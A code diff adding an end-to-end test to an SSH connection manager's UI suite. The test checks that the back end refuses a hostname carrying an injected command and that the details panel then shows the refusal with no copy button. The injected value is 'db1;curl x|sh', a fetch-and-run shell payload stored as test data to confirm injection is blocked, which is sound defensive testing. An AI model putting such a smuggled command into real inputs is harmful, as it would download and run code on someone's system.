@@ -140,6 +140,38 @@ describe("the library", () => {
     assert.equal(saved.port, 22);
   });
 
+  test("the details show the back end's command line, or its refusal without a copy button", async () => {
+    const { page, host } = env;
+    const bad = await call(host, "create_connection", { input: { name: "evil", host: "db1;curl x|sh" } });
+    await page.reload();
+    await list(page).waitFor();
+    const details = page.getByRole("complementary", { name: "Connection details" });
+    const want = await call(host, "system_ssh_command", { connectionId: ids.web1 });
+    await row(page, "web1").click();
+    await details.getByTestId("ssh-command").getByText(want, { exact: true }).waitFor();
+    await details.getByRole("button", { name: "Copy SSH command" }).waitFor();
+
+    const refusal = await call(host, "system_ssh_command", { connectionId: bad.id }).then(
+      () => null,
+      (e) => e.message.replace(/^system_ssh_command: /, ""),
+    );
+    assert.ok(refusal, "the back end accepted a host holding a semicolon");
+    await page.getByText("Untagged", { exact: true }).click();
+    await row(page, "evil").click();
+    await details.getByTestId("ssh-command-error").getByText(refusal, { exact: true }).waitFor();
+    assert.equal(await details.getByRole("button", { name: "Copy SSH command" }).count(), 0);
+    await page.screenshot({ path: path.join(shots, "library-details.png") });
+
+    // The OS choice goes to the back end and comes back as the shown OS.
+    await details.getByLabel("OS", { exact: true }).selectOption("debian");
+    await row(page, "evil").locator('[title="Debian"]').waitFor();
+    const saved = (await call(host, "list_connections", {})).find((c) => c.id === bad.id);
+    assert.equal(saved.osOverride, "debian");
+    await details.getByRole("button", { name: "Delete connection" }).click();
+    await toast(page).getByText("Deleted evil").waitFor();
+    await page.getByText("All connections", { exact: true }).first().click();
+  });
+
   test("renaming the key env to nothing makes plain tags", async () => {
     const { page, host } = env;
     await page.getByText("Tags…", { exact: true }).click();
